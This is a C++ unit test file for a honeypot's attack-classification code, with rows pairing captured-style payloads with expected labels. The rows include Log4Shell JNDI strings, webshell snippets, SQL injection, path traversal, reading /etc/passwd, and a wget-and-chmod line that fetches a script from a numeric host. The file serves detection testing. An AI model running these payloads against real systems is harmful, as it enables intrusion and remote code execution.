/*
 * Table-driven tests for payload analysis. Each `Case` row gives a payload, a target port and the
 * expected attack type, credentials, commands and exploits. The table test checks the full record
 * from `buildAttackRecord` against the row, and also checks that `DetectAttackType` on its own
 * returns the same type. The remaining tests cover empty payloads, the connection fields of a
 * record, how duration is measured, the `isLikelyCommand` length and prefix rules, `lowerPayload`,
 * and `internal::PatternSet` ordering, case rules and compile failure.
 */
#include "honeypot/analysis.h"

#include <gtest/gtest.h>

#include <optional>
#include <regex>
#include <string>
#include <vector>

#include "honeypot/banners.h"
#include "honeypot/cve.h"
#include "honeypot/pattern_set.h"

namespace mirelock::honeypot {
namespace {

using namespace std::string_literals;
using Strings = std::vector<std::string>;

// Records of an engine without signatures (matching has tests of its own).
const CVESignatures kNoSignatures;

// Wraps a user and a password in an engaged optional, so a row can state its expected credentials
// briefly. Rows that leave the field out expect `std::nullopt`, meaning no credentials were
// extracted.
std::optional<attack::Credentials> creds(std::string user, std::string pass) {
  return attack::Credentials{std::move(user), std::move(pass)};
}

// One expectation row. The defaulted trailing fields mean a row expects no credentials, commands
// or exploits unless it names them. `Commands` and `Exploits` are compared as whole vectors, so
// order and duplicates count (the ProxyShell row lists the exploit twice).
struct Case {
  std::string Payload;
  int Port;
  std::string Type;  // the record's attack_type
  std::optional<attack::Credentials> Credentials = std::nullopt;
  Strings Commands = {};
  Strings Exploits = {};
};

// Builds `count` consecutive byte values starting at `from`. For example, `bytes(0x80, 12)` gives
// the bytes 0x80 through 0x8B, none of which is printable ASCII.
std::string bytes(int from, int count) {
  std::string s;
  for (int i = 0; i < count; ++i) s += static_cast<char>(from + i);
  return s;
}

// Rows are grouped by the rule that decides them. A row whose expected type differs from its
// neighbours usually shows which rule ran first, for example a web pattern beating the SSH port
// rule on port 22.
const Case kCases[] = {
    // Web requests: scan patterns, the port rule, the heuristics.
    {"GET /wp-login.php HTTP/1.1\r\n", 80, "scan"},
    {"GET /wp-login.php HTTP/1.1\r\n", 22, "scan"},  // patterns before the SSH port rule
    {"GET / HTTP/1.1\r\n", 80, "scan"},
    {"GET / HTTP/1.1\r\n", 9999, "scan"},    // heuristics: a request line
    {"PROPFIND / HTTP/1.1", 8080, "scan"},   // port rule only (not a heuristic method)
    {"PROPFIND / HTTP/1.1", 9999, "probe"},  // printable, 19 bytes: the final rule
    {"get / http/1.1", 80, "probe"},         // request methods are case-sensitive
    // Exploits.
    {"GET /?q=${jndi:ldap://h/a} HTTP/1.1", 80, "exploit", {}, {}, {"Log4Shell"}},
    {"${JNDI:LDAP://h/a}", 12345, "exploit", {}, {}, {"Log4Shell"}},
    // ldaps only matches the strict expression, which names the exploit but not the type.
    {"GET /?q=${jndi:ldaps://h/a} HTTP/1.1", 80, "scan", {}, {}, {"Log4Shell"}},
    {"${jndi:ldaps://h/a", 12345, "probe"},  // no closing brace
    {"GET /AutoDiscover/AUTODISCOVER.xml HTTP/1.1", 80, "exploit", {}, {}, {"ProxyShell"}},
    {"GET /autodiscover/autodiscover.xml?x=/ecp/current/exporttool",
     80,
     "exploit",
     {},
     {},
     {"ProxyShell", "ProxyShell"}},
    {"POST /vendor/phpunit/phpunit/src/Util/PHP/eval-stdin.php",
     80,
     "exploit",
     {},
     {},
     {"PHPUnit RCE"}},
    {"class.module.classloader.resources", 8080, "exploit", {}, {}, {"Spring4Shell"}},
    {"GET /actuator/env /xmlrpc.php /_ignition/execute-solution",
     80,
     "exploit",
     {},
     {},
     {"Laravel Ignition RCE", "Spring Boot Actuator", "WordPress XMLRPC"}},
    // "." takes one character; a byte that is not UTF-8 counts as one.
    {"GET /xmlrpc\xffphp", 80, "exploit", {}, {}, {"WordPress XMLRPC"}},
    {"GET /xmlrpc\xc3\xa9php", 80, "exploit", {}, {}, {"WordPress XMLRPC"}},
    {"GET /xmlrpc\xff\xffphp", 80, "scan"},
    {"GET /xmlrpc\xed\xa0\x80php", 80, "scan"},  // an encoded surrogate is three characters
    {"/autodiscover/autodiscover\x80xml", 443, "exploit", {}, {}, {"ProxyShell"}},
    // The long s is an s to expressions that ignore case.
    {"/autodi\u017fcover/autodiscover\x80xml", 443, "exploit", {}, {}, {"ProxyShell"}},
    // Pattern order: first table that matches wins.
    {"cd /tmp; wget http://198.51.100.7/x.sh; chmod +x x.sh",
     12345,
     "malware",
     {},
     {"cd /tmp", "wget http://198.51.100.7/x.sh", "chmod +x x.sh"}},
    {"GET /vendor/phpunit?cmd=cd /tmp", 80, "exploit", {}, {}, {"PHPUnit RCE"}},
    {"Xmrig --donate-level 1", 22, "malware"},
    {"id=1' OR 1=1; cat /etc/passwd", 80, "sqli", {}, {"id=1' OR 1=1", "cat /etc/passwd"}},
    {"ls -la; cat /etc/passwd; ls -la", 12345, "rce", {}, {"ls -la", "cat /etc/passwd"}},
    {"GET /../../etc/passwd HTTP/1.1", 80, "path_traversal"},
    {"..\\..\\c:\\WINDOWS\\win.ini", 12345, "path_traversal"},
    {"<?php system($_GET['c']); ?>", 80, "rce"},  // system( is a command-injection marker
    {"<?php eval($_POST['x']); ?>", 80, "webshell"},
    {"x = RUNTIME.GETRUNTIME()", 12345, "webshell"},
    {"GET /admin/<%@ page", 80, "webshell"},
    {"GET /.git/config", 12345, "scan"},
    {"dump.sql", 12345, "scan"},            // \.sql\b
    {"dump.sqlite", 12345, "probe"},        // no word boundary after .sql
    {"GET /wp-log\xc4\xb0n", 22, "scan"},   // U+0130 lower-cases to i
    {"\xe2\x84\xaainsing", 22, "malware"},  // the Kelvin sign lower-cases to k
    // Port rules.
    {"CAPA\r\n", 110, "scan"},
    {"USER bob\r\n", 110, "bruteforce"},
    {"a001 LOGIN bob pw\r\n", 143, "bruteforce"},
    {"a001 CAPABILITY\r\n", 993, "scan"},
    {"EHLO x\r\n", 25, "scan"},
    {"AUTH LOGIN\r\n", 587, "bruteforce"},
    {"QUIT\r\n", 465, "scan"},
    {"SSH-2.0-libssh\r\n", 2222, "bruteforce"},
    {"CONFIG SET dbfilename x\r\n", 6379, "rce"},
    {"PING\r\n", 6379, "scan"},
    {"stats\r\n", 11211, "scan"},
    {"\x03\x00\x00\x13"s, 3389, "bruteforce"},
    {"GET /_cat/indices", 9200, "scan"},
    {"x", 9200, "scan"},
    {"x", 21, "scan"},
    // Credentials.
    {"USER alice\r\nPASS secret\r\n", 21, "bruteforce", creds("alice", "secret")},
    {"User bob\r\nPASS x\r\n", 21, "bruteforce", creds("User bob", "x")},  // pieces untrimmed
    {"USER  a \r\nUSER b\r\n", 21, "bruteforce", creds("b", "")},          // later wins
    {"USER \r\n", 21, "bruteforce"},                                       // both empty: none
    {"pass only\r\n", 21, "bruteforce", creds("", "only")},
    {"admin hunter2", 23, "bruteforce", creds("admin", "hunter2")},
    {"\r\n root \t toor extra\r\n", 23, "bruteforce", creds("root", "toor")},
    {"root\xc2\xa0toor", 23, "bruteforce", creds("root", "toor")},  // NBSP is white space
    {"admin", 23, "bruteforce"},
    {"AUTH  secret ", 6379, "bruteforce", creds("", "secret")},
    {"auth \t\r\n", 6379, "bruteforce", creds("", "")},
    {"AUTHX", 6379, "scan"},
    {"USER alice\r\nPASS secret\r\n", 2121, "bruteforce"},  // other ports carry none
    // Commands.
    {"whoami", 12345, "scan"},
    {"uname -a|id;whoami", 12345, "probe", {}, {"uname -a|id", "whoami", "uname -a", "id;whoami"}},
    {"ls -la\r\nid\r\n", 12345, "probe", {}, {"ls -la", "id"}},
    {"echo a && echo a && x", 12345, "probe", {}, {"echo a"}},
    // Heuristics and the final rule.
    {bytes(0x80, 12), 12345, "probe"},
    {"hello world", 12345, "probe"},
    {"hi", 12345, "scan"},
    {"my password is", 12345, "bruteforce"},
    {"SSH-2.0-Go", 9999, "bruteforce"},
    {"\x16\x03\x01\x02\x00\x01\x00\x01\xfc\x03\x03"s, 443, "probe"},
    {"abcdefghi\x01\x02\x03"s, 12345, "probe"},  // 9 of 12 printable: above 0.7, final rule
    {"ab\x01\x02\x03"s, 12345, "probe"},         // mostly unprintable
    {"abcdef\x01\x02\x03"s, 12345, "probe"},     // 6 of 9: the heuristics, not the size rule
    {"abcdefgh\x01\x02"s, 12345, "probe"},       // 0.8, 10 bytes
    {"abcdefgh\x01"s, 12345, "scan"},            // 8 of 9, under 10 bytes
};

// Every row runs through both entry points with an empty signature set, so CVE matching plays no
// part in these expectations. `SCOPED_TRACE` tags any failure with the row's payload and port.
TEST(BuildAttackRecord, AnalysisTable) {
  for (const Case& c : kCases) {
    SCOPED_TRACE(::testing::Message() << "payload \"" << c.Payload << "\" port " << c.Port);
    // The source address, source port and empty banner are arbitrary; the only inputs that vary
    // between rows are the port and the payload.
    const attack::Attack a = buildAttackRecord("192.0.2.10", 50000, c.Port, "", AcceptTime::Now(),
                                               c.Payload, kNoSignatures);
    EXPECT_EQ(a.AttackType, c.Type);
    EXPECT_EQ(DetectAttackType(c.Payload, c.Port), c.Type);
    EXPECT_EQ(a.Credentials, c.Credentials);
    EXPECT_EQ(a.Commands, c.Commands);
    EXPECT_EQ(a.Exploits, c.Exploits);
  }
}

// With no payload, the record leaves its type empty even on ports where `DetectAttackType("")`
// would answer by port (3306 gives "bruteforce" there). Size, hex and ASCII fields stay empty or
// zero, and `WasBanned` is still set.
TEST(BuildAttackRecord, EmptyPayloadLeavesAnalysisEmpty) {
  for (int port : {3306, 22, 80, 110, 6379, 12345}) {
    SCOPED_TRACE(port);
    const attack::Attack a =
        buildAttackRecord("203.0.113.5", 41000, port, "", AcceptTime::Now(), "", kNoSignatures);
    EXPECT_EQ(a.AttackType, "");
    EXPECT_EQ(a.PayloadHex, "");
    EXPECT_EQ(a.PayloadASCII, "");
    EXPECT_EQ(a.PayloadSize, 0);
    EXPECT_FALSE(a.Credentials);
    EXPECT_TRUE(a.Commands.empty());
    EXPECT_TRUE(a.Exploits.empty());
    EXPECT_TRUE(a.CVEMatches.empty());
    EXPECT_TRUE(a.WasBanned);
  }
}

// For an empty payload only the port decides: 3306 and 1433 give "bruteforce", and every other
// port tried here gives "scan".
TEST(DetectAttackType, EmptyPayloadByPort) {
  const struct {
    int Port;
    const char* Type;
  } cases[] = {
      {3306, "bruteforce"}, {1433, "bruteforce"}, {110, "scan"}, {143, "scan"},  {445, "scan"},
      {6379, "scan"},       {22, "scan"},         {80, "scan"},  {9200, "scan"}, {12345, "scan"},
  };
  for (const auto& c : cases) EXPECT_EQ(DetectAttackType("", c.Port), c.Type) << c.Port;
}

// Hex output is two lowercase digits per byte, so 'A', NUL and 0xff give "4100ff". The ASCII field
// turns each unprintable byte into '.'. The ID must have the version-4 UUID layout, and a second
// record built from identical inputs must get a different ID.
TEST(BuildAttackRecord, FillsConnectionFields) {
  const AcceptTime start = AcceptTime::Now();
  // The `s` suffix keeps the embedded NUL; a plain literal would end the string after "A".
  const std::string payload = "A\x00\xff"s;
  const attack::Attack a =
      buildAttackRecord("2001:db8::1", 40001, 22, "SSH-2.0-x\r\n", start, payload, kNoSignatures);
  EXPECT_TRUE(std::regex_match(
      a.ID, std::regex("[0-9a-f]{8}-[0-9a-f]{4}-4[0-9a-f]{3}-[89ab][0-9a-f]{3}-[0-9a-f]{12}")));
  EXPECT_EQ(a.Timestamp, start.Wall);
  EXPECT_EQ(a.SourceIP, "2001:db8::1");
  EXPECT_EQ(a.SourcePort, 40001);
  EXPECT_EQ(a.TargetPort, 22);
  EXPECT_EQ(a.Service, "ssh");
  EXPECT_EQ(a.BannerSent, "SSH-2.0-x\r\n");
  EXPECT_EQ(a.PayloadHex, "4100ff");
  EXPECT_EQ(a.PayloadASCII, "A..");
  EXPECT_EQ(a.PayloadSize, 3);
  EXPECT_GE(a.Duration, 0);
  EXPECT_LT(a.Duration, 5);
  EXPECT_TRUE(a.WasBanned);
  EXPECT_FALSE(a.IsTest);
  EXPECT_NE(buildAttackRecord("2001:db8::1", 40001, 22, "", start, payload, kNoSignatures).ID,
            a.ID);
}

// Only the steady time point is moved back 1.5 s, so a duration of at least 1.5 shows that
// `Duration` is taken from `Steady` rather than `Wall`. The upper bound of 10 leaves slack for a
// slow host.
TEST(BuildAttackRecord, DurationCountsFromAcceptance) {
  AcceptTime start = AcceptTime::Now();
  start.Steady -= std::chrono::milliseconds(1500);
  const attack::Attack a = buildAttackRecord("192.0.2.1", 1, 80, "", start, "", kNoSignatures);
  EXPECT_GE(a.Duration, 1.5);
  EXPECT_LT(a.Duration, 10);
}

// A text counts as a likely command when it is at most 200 bytes long and starts with a known
// prefix, compared without regard to case, or with a slash. Prefixes such as "cat " include their
// blank, so "cat" alone is rejected. "cat " plus 196 bytes is exactly 200 and passes; one byte
// more fails; the empty string fails.
TEST(IsLikelyCommand, LengthAndPrefixes) {
  const struct {
    std::string Text;
    bool Likely;
  } cases[] = {
      {"id", true},
      {"i", false},
      {"ID", true},
      {"identity", true},  // "id" is a prefix
      {"CAT /etc/hosts", true},
      {"cat", false},  // prefix needs its blank
      {"/usr/bin/env", true},
      {"/tmp/x", true},
      {"hello", false},
      {"cat " + std::string(196, 'x'), true},   // 200 bytes
      {"cat " + std::string(197, 'x'), false},  // 201 bytes
      {"", false},
  };
  for (const auto& c : cases) EXPECT_EQ(isLikelyCommand(c.Text), c.Likely) << c.Text;
}

// Only ASCII A–Z are lowered; the neighbours '@', '[' and '`' stay as they are. U+0130 (two bytes)
// and the Kelvin sign (three bytes) each become one ASCII letter, so the output can be shorter
// than the input.
TEST(LowerPayload, AsciiAndTheTwoLettersThatLowerToAscii) {
  EXPECT_EQ(lowerPayload("AbC-Z@[`"), "abc-z@[`");
  EXPECT_EQ(lowerPayload("\xc4\xb0\xe2\x84\xaa"), "ik");
  // Truncated multi-byte sequences are copied unchanged, not dropped or replaced.
  EXPECT_EQ(lowerPayload("\xff\xc4\xe2\x84"), "\xff\xc4\xe2\x84");  // cut-off sequences kept
  EXPECT_EQ(lowerPayload(""), "");
  // Runs every length from 0 to 99, so no input size is skipped.
  for (std::size_t n = 0; n < 100; ++n) {
    EXPECT_EQ(lowerPayload(std::string(n, 'Q')), std::string(n, 'q')) << n;
  }
}

// Adding a regex that does not compile ends the process at `Add`, before `Compile` is ever called,
// with a message containing "does not compile".
TEST(PatternSetDeathTest, PatternThatDoesNotCompileStopsTheProgram) {
  EXPECT_DEATH(
      {
        internal::PatternSet set;
        set.Add(internal::PatternSet::Kind::kRegex, "(unclosed");
      },
      "does not compile");
}

// After `Compile`, `Match` returns the index of every pattern that matches, in the order the
// patterns were added. Substring patterns are literal (the dot is a dot) and case-sensitive, while
// regex patterns ignore case.
TEST(PatternSet, ReportsEveryMatchInOrder) {
  internal::PatternSet set;
  set.Add(internal::PatternSet::Kind::kSubstring, "a.b");  // literal dot
  set.Add(internal::PatternSet::Kind::kRegex, R"(x\d)");
  set.Add(internal::PatternSet::Kind::kSubstring, "zz");
  set.Compile();
  EXPECT_EQ(set.Match("zz x1 a.b"), (std::vector<int>{0, 1, 2}));
  EXPECT_EQ(set.Match("axb X1"), (std::vector<int>{1}));  // regexes ignore case
  EXPECT_EQ(set.Match("ZZ"), (std::vector<int>{}));       // substrings do not
}

}  // namespace
}  // namespace mirelock::honeypot
